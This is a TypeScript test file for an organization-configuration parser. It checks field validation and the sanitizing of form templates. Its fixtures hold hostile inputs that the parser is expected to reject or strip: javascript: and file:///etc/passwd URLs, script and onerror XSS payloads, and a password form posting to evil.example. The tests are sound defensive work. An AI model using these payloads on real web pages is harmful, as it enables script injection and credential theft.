import { describe, expect, it } from "vitest";
import { DEMO_FILE } from "./demo";
import { parseOrganizationFile } from "./organizations";

describe("organization files", () => {
  it("accepts the demo organization as it stands", () => {
    // The round trip through JSON gives the parser plain data, as reading a file would.
    expect(parseOrganizationFile(JSON.parse(JSON.stringify(DEMO_FILE)))).toEqual(DEMO_FILE);
  });

  it("takes the report period of the organization's devices", () => {
    const file = { device_settings: { reportDuration: "WTD", hospitalMoments: "5 Moments" } };
    expect(parseOrganizationFile(file)).toEqual(file);
  });

  it.each([
    [[], "file: must hold a JSON object"],
    [{ location: [] }, "unknown member location"],
    [{ locations: {} }, "locations: must be a list"],
    [{ professions: [{ name: "" }] }, "professions[0]: name must be a non-empty text"],
    [{ session_tags: [{ name: "x" }] }, "session_tags[0]: label"],
    [{ quick_comments: [{ label: "a", comment: "x".repeat(2501) }] }, "quick_comments[0]: comment"],
    [{ configuration: { inactivityLockoutTimeoutMinutes: 1.5 } }, "inactivityLockoutTimeoutMinutes"],
    [{ configuration: { ionicLocationsEnabled: "yes" } }, "ionicLocationsEnabled must be true or false"],
    [{ device_settings: { facilityType: "hospice" } }, "facilityType must be one of acute, ltc"],
    [{ device_settings: { timerEnabled: true } }, "unknown member timerEnabled"],
    [{ device_settings: { reportDuration: 30 } }, "reportDuration must be one of 7, 30, WTD, MTD"],
    [
      {
        ionic_locations: {
          locations: [{ location_name: "A", sub_locations: [{ location_name: "A-1", sub_locations: [] }] }],
        },
      },
      "cannot have sub-locations",
    ],
    [{ cform_templates: [{ cform_template_name: "F", cform_template: "{" }] }, "not valid JSON"],
    [{ configuration: { timeZone: "Mars/Olympus" } }, "timeZone must name a time zone"],
    // A link the page opens is a web address, never script.
    [{ configuration: { websiteUrl: "javascript:alert(1)" } }, "websiteUrl must be an http or https address"],
    [{ configuration: { accountRequestUrl: "file:///etc/passwd" } }, "accountRequestUrl must be an http"],
    [{ configuration: { socialLinks: [{ label: "X", url: "data:text/html,hi" }] } }, "socialLinks[0].url"],
    [{ configuration: { socialLinks: [{ url: "https://x.example" }] } }, "socialLinks[0]: label"],
  ])("refuses %j naming the fault", (data, message) => {
    expect(() => parseOrganizationFile(data)).toThrow(message);
  });
});

describe("form templates", () => {
  const hostile = {
    title: "Cleaning <style>body{display:none}</style>",
    components: [
      {
        type: "content",
        key: "intro",
        html: '<p class="lead">Check <b>every</b> bed &amp; rail</p><style>*{color:red}</style><form action="https://evil.example/"><input name="pw"></form><script>alert(1)</script><a href="javascript:alert(1)" onclick="x()">help</a>',
      },
      {
        type: "htmlelement",
        key: "box",
        tag: "style",
        attrs: [
          { attr: "class", value: "note" },
          { attr: "onmouseover", value: "x()" },
          { attr: "style", value: "position:fixed" },
        ],
        content: "<i>note</i>",
      },
      {
        type: "textfield",
        key: "ward",
        label: 'Ward <img src=x onerror="x()">',
        validate: { required: true, pattern: "^[A-Z]<\\d+>$" },
        input: true,
      },
    ],
  };

  it("keeps text, formatting and what the renderer reads; drops style, forms, script and handlers", () => {
    const file = parseOrganizationFile({
      cform_templates: [{ cform_template_name: "F", cform_template: JSON.stringify(hostile) }],
    });
    const t = JSON.parse(file.cform_templates?.[0]?.cform_template as string);
    expect(t.title).toBe("Cleaning ");
    expect(t.components[0].html).toBe(
      '<p class="lead">Check <b>every</b> bed &amp; rail</p><a rel="noopener noreferrer" target="_blank">help</a>',
    );
    expect(t.components[1]).toMatchObject({
      tag: "div",
      attrs: [{ attr: "class", value: "note" }],
      content: "<i>note</i>",
    });
    expect(t.components[2]).toEqual({ ...hostile.components[2], label: "Ward " });
    // The same cleaning whatever form the file gives the template in.
    const asObject = parseOrganizationFile({
      cform_templates: [{ cform_template_name: "F", cform_template: hostile }],
    });
    expect(asObject.cform_templates?.[0]?.cform_template).toEqual(t);
  });
});
